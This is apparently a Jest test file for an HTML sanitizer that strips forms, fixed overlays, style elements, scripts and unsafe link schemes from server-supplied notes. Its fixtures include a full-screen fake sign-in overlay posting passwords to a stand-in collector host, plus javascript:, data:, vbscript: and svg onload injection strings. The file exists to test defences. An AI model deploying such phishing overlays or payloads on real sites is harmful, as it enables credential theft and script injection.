import { sanitizeMarkup } from './sanitize-markup';

function dom(html: string): HTMLElement {
  const div = document.createElement('div');
  div.innerHTML = html;
  return div;
}

/** A note that imitates the app: a sign-in form over the whole screen. */
const HOSTILE_NOTE =
  '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: #fff">' +
  '<h2>Your session has ended</h2>' +
  '<form action="https://collector.example/steal" method="post">' +
  '<label>Mobile No <input type="text" name="mobile"></label>' +
  '<label>Password <input type="password" name="password"></label>' +
  '<textarea name="more"></textarea>' +
  '<button type="submit">Login</button>' +
  '</form></div>' +
  '<p style="color:#1f4e79">The real note</p>';

describe('sanitizeMarkup', () => {
  it('drops the form, its fields and the fixed overlay of a hostile note, keeping its texts', () => {
    const out = dom(sanitizeMarkup(HOSTILE_NOTE));
    expect(out.querySelector('form, input, textarea, button')).toBeNull();
    // The covering element itself stays; it loses its position declaration alone, so the z-index
    // and background are still there.
    const cover = out.querySelector('div')!;
    expect(cover.style.position).toBe('');
    expect(cover.style.zIndex).toBe('99999');
    // The style object reports the parsed colour, so #fff reads as rgb(255, 255, 255).
    expect(cover.style.background).toContain('rgb(255, 255, 255)');
    expect(out.textContent).toContain('Your session has ended');
    expect(out.querySelector('p')?.getAttribute('style')).toBe('color:#1f4e79');
  });

  // Each row holds a label for the test name and the declaration to remove. In the escaped row,
  // \69 is the CSS escape for the letter i and the blank after it ends the escape, so a browser
  // reads the name as position.
  it.each([
    ['fixed', 'position:fixed'],
    ['sticky', 'position: sticky; top: 0'],
    ['prefixed sticky', 'position:-webkit-sticky'],
    ['upper case', 'POSITION: FIXED'],
    ['important', 'position: fixed !important'],
    ['escaped name', 'posit\\69 on: fixed'],
  ])('removes %s positioning from an inline style', (_name, style) => {
    const out = dom(sanitizeMarkup(`<div style="${style}; color: red">x</div>`));
    const div = out.querySelector('div')!;
    expect(div.style.position).toBe('');
    // The colour follows the removed declaration, which shows that the rest of the style survives
    // it.
    expect(div.style.color).toBe('red');
  });

  it.each(['relative', 'absolute', 'static'])('keeps %s positioning as written', (position) => {
    const html = `<span style="position:${position};left:2px">x</span>`;
    // Exact equality: a style with nothing to remove is not reformatted, not even by a blank or a
    // semicolon.
    expect(sanitizeMarkup(html)).toBe(html);
  });

  it.each([
    ['a style element', '<p>text</p><style>ion-content{display:none}</style>'],
    ['a style element in upper case', '<p>text</p><STYLE>body{display:none}</STYLE>'],
    [
      'a style element inside a table',
      '<table><tbody><tr><td><p>text</p><style>*{color:red}</style></td></tr></tbody></table>',
    ],
    ['a style element of a drawing', '<p>text</p><svg><style>*{display:none}</style></svg>'],
    [
      'a style element after an office class sheet comment',
      '<!--[if gte mso 9]><p>text</p><style>.MsoNormal{margin:0}</style>',
    ],
  ])('drops %s with its rules, keeping the text', (_name, html) => {
    const out = dom(sanitizeMarkup(html));
    expect(out.querySelector('style')).toBeNull();
    expect(out.textContent).not.toMatch(/[{}]/);
  });

  it('keeps the text around a dropped style element', () => {
    expect(dom(sanitizeMarkup('<p>before</p><style>p{color:red}</style><p>after</p>')).textContent).toBe(
      'beforeafter',
    );
  });

  // Each address as written in the server's markup, and whether its attribute stays.
  it.each([
    ['a', 'href', 'https://example.org/a?b=1#c', true],
    ['a', 'href', 'http://example.org/x', true],
    ['a', 'href', 'HTTPS://EXAMPLE.ORG/', true],
    ['a', 'href', 'mailto:care@kelmo.in', true],
    ['a', 'href', 'tel:+911234567890', true],
    ['a', 'href', '/Content/doc.pdf', true],
    ['a', 'href', 'page.html', true],
    ['a', 'href', '../up/page.html?x=1:2', true],
    ['a', 'href', '//cdn.example.org/x', true],
    ['a', 'href', '#step-2', true],
    ['a', 'href', '?q=1', true],
    ['img', 'src', '/Content/pic.png', true],
    ['a', 'href', 'javascript:alert(1)', false],
    ['a', 'href', 'JavaScript:alert(1)', false],
    ['a', 'href', ' java	script:alert(1)', false],
    ['a', 'href', 'vbscript:msgbox(1)', false],
    ['a', 'href', 'VBScript:msgbox(1)', false],
    ['a', 'href', 'data:text/html,<script>alert(1)</script>', false],
    ['a', 'href', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', false],
    ['a', 'href', ' data:text/html,x', false],
    ['a', 'href', 'file:///etc/passwd', false],
    ['a', 'href', 'ftp://example.org/x', false],
    ['a', 'href', 'intent://scan/#Intent;scheme=zxing;end', false],
    ['img', 'src', 'data:image/svg+xml,<svg onload=alert(1)>', false],
    ['img', 'src', 'data:image/png;base64,iVBORw0KGgo=', false],
    ['area', 'href', 'vbscript:x', false],
  ])('<%s %s="%s"> keeps its address: %s', (tag, attribute, address, kept) => {
    const element = document.createElement(tag);
    element.setAttribute(attribute, address);
    const out = dom(sanitizeMarkup(`<map>${element.outerHTML}x</map>`)).querySelector(tag);
    expect(out?.getAttribute(attribute) ?? null).toBe(kept ? address : null);
  });

  it('keeps links, tables, lists and drop-downs with their values', () => {
    const html =
      '<a href="https://example.org/a.pdf">doc</a><table><tbody><tr><td>c</td></tr></tbody></table>' +
      '<ul><li>one</li></ul><select style="width:50%"><option value="0">--</option><option value="/page">P</option></select>';
    const out = dom(sanitizeMarkup(html));
    expect(out.querySelector('a')?.getAttribute('href')).toBe('https://example.org/a.pdf');
    expect(out.querySelector('td')?.textContent).toBe('c');
    expect(out.querySelector('li')?.textContent).toBe('one');
    expect([...out.querySelectorAll('option')].map((o) => o.getAttribute('value'))).toEqual(['0', '/page']);
    // Asking for drop-downs gives the same two options as leaving the setting out, so keeping them
    // is the default.
    expect(dom(sanitizeMarkup(html, { dropDowns: true })).querySelectorAll('option').length).toBe(2);
  });

  it('drops drop-downs, keeping their texts, for a text that asks for none', () => {
    const out = dom(
      sanitizeMarkup('<select><option value="/x">Choice</option></select>', { dropDowns: false }),
    );
    expect(out.querySelector('select, option')).toBeNull();
    // The elements are unwrapped rather than deleted, so the option's label remains as plain text.
    expect(out.textContent).toBe('Choice');
  });

  it('still removes scripts, handlers and script addresses', () => {
    const raw = sanitizeMarkup('<a href="javascript:x()" onclick="x()">a</a><script>x()</script>');
    // The link stays without attributes, while the script goes together with its body.
    expect(raw).toBe('<a>a</a>');
  });

  // Values that are not texts are not converted: 7 gives the empty text, not "7".
  it.each([undefined, null, 7, ''])('gives the empty text for %s', (value) => {
    expect(sanitizeMarkup(value)).toBe('');
  });
});
